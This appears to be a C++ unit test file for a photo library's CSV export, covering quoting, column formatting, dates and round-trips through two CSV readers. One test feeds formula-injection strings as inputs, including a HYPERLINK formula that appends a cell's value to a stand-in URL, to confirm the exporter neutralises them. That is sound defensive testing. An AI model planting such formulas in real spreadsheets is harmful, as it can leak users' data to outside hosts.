// The CSV photo list: every value reads back unchanged through a real CSV
// reader (Python's csv module) and through the quoting rule itself, and the
// library fills the columns from its own tables.

#include "export/CSVList.h"
#include "assist/Grouping.h"
#include "library/Assistant.h"
#include "library/FolderState.h"
#include "library/Marks.h"
#include "library/PhotoDetails.h"
#include "support/ExportsAccess.h"
#include "support/LibraryAccess.h"
#include "support/LibraryHarness.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTimeZone>

#include <gtest/gtest.h>

using namespace LibraryHarness;

namespace {

// The initialiser runs while the program starts, before any test body, so the data home is set by
// the time a test opens a library.
const bool dataHomeSet = useDataHome();

// A strict reader of quoted fields: what a spreadsheet makes of the text.
QList<QStringList> parse(const QString& text) {
    // One pass with a single state, inside or outside quotes. Commas and line feeds separate only
    // outside them, so the line a,"b""c" gives the two values a and b"c.
    QList<QStringList> records;
    QStringList record;
    QString value;
    bool quoted = false, any = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            // A doubled quote stands for one quote character, and the second is skipped. This has
            // to be tested before the single quote, which closes the field.
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
                value += u'"';
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                value += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',') {
            record << value;
            value.clear();
        } else if (c == u'\n') {
            // A record is stored only when its line feed is reached, so text after the last one
            // would be lost. The check at the end therefore requires a final line feed in any text
            // that is not empty.
            record << value;
            records << record;
            record.clear();
            value.clear();
        } else {
            // A carriage return outside quotes is kept as part of the value, so a list written
            // with CR LF line ends would not compare equal.
            value += c;
        }
        any = true;
    }
    EXPECT_FALSE(quoted) << "unterminated quote";
    EXPECT_TRUE(!any || text.endsWith(u'\n'));
    return records;
}

// Python's csv module reading the same bytes, as JSON.
std::optional<QList<QStringList>> pythonParse(const QString& text) {
    QProcess p;
    p.start("python3", {"-c",
                        "import csv,io,json,sys\n"
                        "data=sys.stdin.buffer.read().decode('utf-8')\n"
                        "print(json.dumps(list(csv.reader(io.StringIO(data, newline='')))))"});
    // Only a Python that does not start gives no value. A script that fails prints nothing and
    // yields an empty list, which the callers' comparisons reject.
    if (!p.waitForStarted(10000))
        return std::nullopt;
    p.write(text.toUtf8());
    // The script reads its input to the end before parsing, so it would wait until the timeout if
    // the channel stayed open.
    p.closeWriteChannel();
    p.waitForFinished(30000);
    QList<QStringList> out;
    for (const QJsonValue& row : QJsonDocument::fromJson(p.readAllStandardOutput()).array()) {
        QStringList fields;
        for (const QJsonValue& f : row.toArray())
            fields << f.toString();
        out << fields;
    }
    return out;
}

// Builds a photo without touching the disk. IMG_1.JPG in folder day 1 gets the path /shoot/day
// 1/IMG_1.JPG and the kind JPG, which is the suffix in capitals.
Photo photo(const QString& name, const QString& folder = {}) {
    Photo p;
    p.name = name;
    p.folder = folder;
    p.displayURL = "/shoot/" + (folder.isEmpty() ? "" : folder + "/") + name;
    p.files = {p.displayURL};
    p.kinds = QFileInfo(name).suffix().toUpper();
    return p;
}

// A field is quoted if it holds a comma, a quote, a line feed or a carriage return, and quotes
// inside are doubled. Semicolons and spaces need nothing; the row with accented letters is quoted
// because of its comma.
TEST(CSVList, FieldQuotingTable) {
    const struct {
        QString in, out;
    } cases[] = {
        {"", ""},
        {"plain", "plain"},
        {"spaces and; semicolons", "spaces and; semicolons"},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"line\nbreak", "\"line\nbreak\""},
        {"cr\rlf", "\"cr\rlf\""},
        {"crlf\r\npair", "\"crlf\r\npair\""},
        {"\"", "\"\"\"\""},
        {"Čaša, ščip", "\"Čaša, ščip\""},
        {"=1+2", "=1+2"},  // kept exact: the list holds the data, not formulas
    };
    for (const auto& c : cases)
        EXPECT_EQ(CSVList::field(c.in), c.out) << c.in.toStdString();
}

TEST(CSVList, EmptyListIsHeaderAndLineFeed) {
    EXPECT_EQ(CSVList::text({}), QString(CSVList::header) + "\n");
}

TEST(CSVList, BarePhotoHasSeventeenEmptyFields) {
    const QString text = CSVList::text({CSVList::Row{.photo = photo("IMG_1.JPG", "day 1")}});
    // Three of the twenty columns are filled. The seventeen commas after JPG open the seventeen
    // empty fields. Splitting at line feeds works here because no field contains one; index 0 is
    // the header.
    EXPECT_EQ(text.split('\n')[1], "IMG_1.JPG,day 1,JPG" + QString(17, ','));
}

TEST(CSVList, ColumnValues) {
    CSVList::Row row{.photo = photo("IMG_2.CR2")};
    row.photo.kinds = "CR2 + JPG";
    // Zero stars means no rating and leaves the cell empty rather than writing 0.
    row.mark = Mark{Flag::pick, 0, LabelColor::blue};
    PhotoMeta meta;
    meta.captureDate = QDateTime(QDate(2026, 6, 1), QTime(10, 5), QTimeZone(0));
    meta.camera = "Canon EOS R5";
    meta.lens = "RF 24-70mm";
    meta.iso = 400;
    meta.aperture = 11.0;
    // Exposure times below a second are written as a fraction: 1 / 0.004 is 250.
    meta.shutter = 0.004;
    meta.focal = 35.5;
    row.meta = meta;
    // Burst and position count from 0 here but from 1 in the list, so 2, 1, 5 becomes 3 (2/5). The
    // size is written as it is.
    row.burst = CSVList::BurstPlace{2, 1, 5};
    row.assist = CSVList::AssistText{{"Eyes closed"}, true};
    IPTCMeta iptc;
    iptc.title = "Bled; lake";
    // The bar separates the levels of a keyword and is written as " > ", while whole keywords are
    // joined with "; ".
    iptc.keywords = {"dog", "Places|Slovenia|Bled"};
    row.iptc = iptc;
    // Coordinates get exactly six decimals: 46.0510833 is rounded to 46.051083, and 14.5051 is
    // padded to 14.505100.
    row.location = GeoPoint{46.0510833, 14.5051};
    const QStringList v = CSVList::values(row);
    // The checks below index the list directly, so a wrong size has to stop the test here.
    ASSERT_EQ(v.size(), 20);
    EXPECT_EQ(v[2], "CR2 + JPG");
    EXPECT_EQ(v[3], "pick");
    EXPECT_EQ(v[4], "");
    EXPECT_EQ(v[5], "Blue");
    EXPECT_EQ(v[6], CSVList::isoDate(*meta.captureDate));
    EXPECT_EQ(v[9], "400");
    EXPECT_EQ(v[10], "11");
    EXPECT_EQ(v[11], "1/250 s");
    EXPECT_EQ(v[12], "35.5");
    EXPECT_EQ(v[13], "3 (2/5)");
    EXPECT_EQ(v[14], "Eyes closed; best of burst");
    EXPECT_EQ(v[15], "Bled; lake");
    EXPECT_EQ(v[17], "dog; Places > Slovenia > Bled");
    EXPECT_EQ(v[18], "46.051083");
    EXPECT_EQ(v[19], "14.505100");

    // The same row again with the opposite cases: stars without a colour, and a best photo without
    // reasons, which must not begin with a separator.
    row.mark = Mark{Flag::reject, 3, std::nullopt};
    row.assist = CSVList::AssistText{{}, true};
    const QStringList w = CSVList::values(row);
    EXPECT_EQ(w[3], "reject");
    EXPECT_EQ(w[4], "3");
    EXPECT_EQ(w[5], "");
    EXPECT_EQ(w[14], "best of burst");
}

// Text from files that a spreadsheet would run as a formula is written as
// text; the numbers Kelvo formats itself stay numbers, negative ones too.
TEST(CSVList, FormulaLikeTextFromFilesIsWrittenAsText) {
    const QString link = "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\")";
    // An apostrophe goes in front of text that starts with =, +, -, @, a tab or a carriage return.
    // Only the first character counts, so " =1" and "a=1" stay as they are, and a text that
    // already begins with an apostrophe gets no second one.
    const struct {
        QString in, cell;
    } texts[] = {
        {link, "'" + link}, {"+1+2", "'+1+2"}, {"-2+3", "'-2+3"}, {"@SUM(A1:A9)", "'@SUM(A1:A9)"}, {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},  {"a=1", "a=1"},    {" =1", " =1"},    {"'quoted", "'quoted"},          {"", ""},
    };
    // Each free-text column: where the row takes it from, and its index.
    const struct {
        const char* column;
        int index;
        void (*put)(CSVList::Row&, const QString&);
    } columns[] = {
        {"File", 0, [](CSVList::Row& r, const QString& t) { r.photo.name = t; }},
        {"Folder", 1, [](CSVList::Row& r, const QString& t) { r.photo.folder = t; }},
        {"Camera", 7, [](CSVList::Row& r, const QString& t) { r.meta->camera = t; }},
        {"Lens", 8, [](CSVList::Row& r, const QString& t) { r.meta->lens = t; }},
        {"Title", 15, [](CSVList::Row& r, const QString& t) { r.iptc->title = t; }},
        {"Caption", 16, [](CSVList::Row& r, const QString& t) { r.iptc->caption = t; }},
        {"Keywords", 17,
         [](CSVList::Row& r, const QString& t) {
             // The tested text comes first because the guard looks at the start of the joined
             // cell. That is why the expected cell below is the guarded text followed by "; dog".
             r.iptc->keywords = {t, "dog"};
         }},
    };
    QList<CSVList::Row> rows;
    struct Expected {
        const char* column;
        int index;
        QString in, cell;
    };
    QList<Expected> expected;
    for (const auto& column : columns) {
        for (const auto& t : texts) {
            // The metadata and IPTC parts have to exist before put runs, since it writes through
            // them without checking. Seven columns with ten texts each make 70 rows.
            CSVList::Row row{.photo = photo("IMG_3.JPG")};
            row.meta = PhotoMeta{};
            row.iptc = IPTCMeta{};
            row.location = GeoPoint{-22.951916, -43.210487};
            column.put(row, t.in);
            rows << row;
            expected << Expected{column.column, column.index, t.in, column.index == 17 ? t.cell + "; dog" : t.cell};
        }
    }
    // A CSV reader sees the guarded cells, and the coordinates as the
    // negative numbers they are.
    const auto records = pythonParse(CSVList::text(rows));
    ASSERT_TRUE(records) << "python3 is needed to read the list back";
    ASSERT_EQ(records->size(), rows.size() + 1);
    // Rows and expectations were added in step, so expectation i belongs to record i + 1, after
    // the header.
    for (qsizetype i = 0; i < expected.size(); ++i) {
        const QStringList& cells = records->at(i + 1);
        const Expected& e = expected[i];
        EXPECT_EQ(cells[e.index], e.cell) << e.column << " " << e.in.toStdString();
        EXPECT_EQ(cells[18], "-22.951916") << e.column;
        EXPECT_EQ(cells[19], "-43.210487") << e.column;
    }
    EXPECT_EQ(CSVList::asText("-0.7"), "'-0.7");  // only text from files passes through it
}

TEST(CSVList, IsoDateCarriesTheLocalOffset) {
    const QDateTime when(QDate(2026, 6, 1), QTime(10, 5, 0, 250), QTimeZone::systemTimeZone());
    // The date and time with milliseconds take 23 characters. What follows is Z at offset 0, or
    // otherwise a sign, hours and minutes such as +02:00, which makes 6.
    const QString text = CSVList::isoDate(when);
    EXPECT_TRUE(text.startsWith("2026-06-01T10:05:00.250")) << text.toStdString();
    // The offset is asked for this very moment, because daylight saving time can make it differ
    // over the year. The test accepts whatever zone the machine is in.
    const int offset = QTimeZone::systemTimeZone().offsetFromUtc(when);
    if (offset == 0)
        EXPECT_TRUE(text.endsWith("Z"));
    else
        EXPECT_EQ(text.mid(23).size(), 6);
    // Read back by Qt's own ISO reader it is the same moment.
    EXPECT_EQ(QDateTime::fromString(text, Qt::ISODateWithMs).toMSecsSinceEpoch(), when.toMSecsSinceEpoch());
}

// Awkward texts in every text column come back exactly as they went in.
TEST(CSVList, RoundTripsThroughCsvReaders) {
    const QStringList awkward = {
        "comma, inside",
        "quote \" inside",
        "\"starts and ends\"",
        "line\nbreak",
        "crlf\r\nbreak",
        "lone\rcr",
        "Žiga Čuk — Ljubljana",
        "日本語の写真",
        "emoji 📷",
        "",
        " leading and trailing ",
        ",,,",
        "\"\"",
        "a\n\"b\",c\n",
    };
    QList<CSVList::Row> rows;
    // Each column reads the list at a different shift, wrapping around at the end, so over the 14
    // rows every text passes through every one of these columns. Row 13, for example, takes its
    // folder from text 0 and its title from text 1.
    for (qsizetype i = 0; i < awkward.size(); ++i) {
        // The file name is never empty and always has a suffix, so the empty text is tried in the
        // other columns.
        CSVList::Row row{
            .photo = photo(awkward[i].isEmpty() ? "IMG.JPG" : awkward[i] + ".jpg", awkward[(i + 1) % awkward.size()])};
        IPTCMeta iptc;
        iptc.title = awkward[(i + 2) % awkward.size()];
        iptc.caption = awkward[(i + 3) % awkward.size()];
        iptc.keywords = {awkward[(i + 4) % awkward.size()]};
        row.iptc = iptc;
        PhotoMeta meta;
        meta.camera = awkward[(i + 5) % awkward.size()];
        meta.lens = awkward[(i + 6) % awkward.size()];
        row.meta = meta;
        row.assist = CSVList::AssistText{{awkward[(i + 7) % awkward.size()]}, false};
        rows << row;
    }
    const QString text = CSVList::text(rows);

    // The header can be split at plain commas because none of its names is quoted. The other
    // expected records are the values before quoting, which is what a reader has to give back.
    QList<QStringList> expected = {QString(CSVList::header).split(',')};
    for (const CSVList::Row& row : rows)
        expected << CSVList::values(row);

    EXPECT_EQ(parse(text), expected);
    // A real reader: the bytes of the file decode to the same records.
    const QString reread = QString::fromUtf8(text.toUtf8());
    // The second reader is independent of the parser above, so a mistake shared by that parser and
    // the quoting would still show.
    const auto python = pythonParse(reread);
    ASSERT_TRUE(python) << "python3 is needed to read the list back";
    EXPECT_EQ(*python, expected);
}

// The library takes each column from its own table for the photos given.
TEST(CSVList, LibraryFillsColumnsFromItsTables) {
    Fixture f;
    TestSupport::writeFile(f.root(), "a/IMG_1.JPG");
    TestSupport::writeFile(f.root(), "IMG_2.JPG");
    ASSERT_TRUE(f.openAndWait(f.root()));
    Library& lib = f.library();
    const QList<Photo> photos = lib.folder().photos();
    ASSERT_EQ(photos.size(), 2);
    const qint64 id1 = f.idOf("a/IMG_1.JPG");
    const Photo p1 = photos[id1];
    // The mark calls name no photo and act on the selected one, so the selection has to come
    // first.
    lib.select(id1);
    lib.marks().togglePick();
    lib.marks().setStars(4);
    lib.marks().setColor(LabelColor::green);

    PhotoMeta meta;
    meta.iso = 200;
    // The detail, burst and note tables are filled by the photo's key, while marks are looked up
    // by its id. The export has to bring both together in one row.
    lib.photoDetails().setMeta({{p1.key(), meta}});
    IPTCMeta iptc;
    iptc.caption = "Two lines,\nwith \"quotes\"";
    lib.photoDetails().setIPTC({{p1.key(), iptc}});
    lib.assistant().setBursts({{p1.key(), BurstInfo{0, 0, 2, {p1.key()}}}});
    AssistNote note;
    note.reasons = {"Blurry", "Eyes closed"};
    lib.assistant().setAssistNotes({{p1.key(), note}});
    // The export must not be taken before the marks can be read back, so the test waits for the
    // stars, the value checked here.
    ASSERT_TRUE(runUntil([&] { return lib.marks().mark(id1).stars == 4; }));

    // With two photos the ids are 0 and 1, so 1 - id1 is the other one. The list keeps the order
    // in which the photos are passed.
    const QString text = lib.exports().csv({p1, photos[1 - id1]});
    const QList<QStringList> records = parse(text);
    ASSERT_EQ(records.size(), 3);
    const QStringList& r = records[1];
    EXPECT_EQ(r[0], "IMG_1.JPG");
    EXPECT_EQ(r[1], "a");
    EXPECT_EQ(r[3], "pick");
    EXPECT_EQ(r[4], "4");
    EXPECT_EQ(r[5], "Green");
    EXPECT_EQ(r[9], "200");
    EXPECT_EQ(r[13], "1 (1/2)");
    EXPECT_EQ(r[14], "Blurry; Eyes closed");
    EXPECT_EQ(r[16], iptc.caption);
    // Nothing was entered for the second photo, so its row shows that values from the first do not
    // carry over. Its folder is empty because it lies directly in the opened root.
    EXPECT_EQ(records[2], (QStringList{"IMG_2.JPG", "", "JPG"} + QStringList(17, QString())));
    EXPECT_EQ(ExportsAccess::csvField("a,b"), "\"a,b\"");
}

}  // namespace
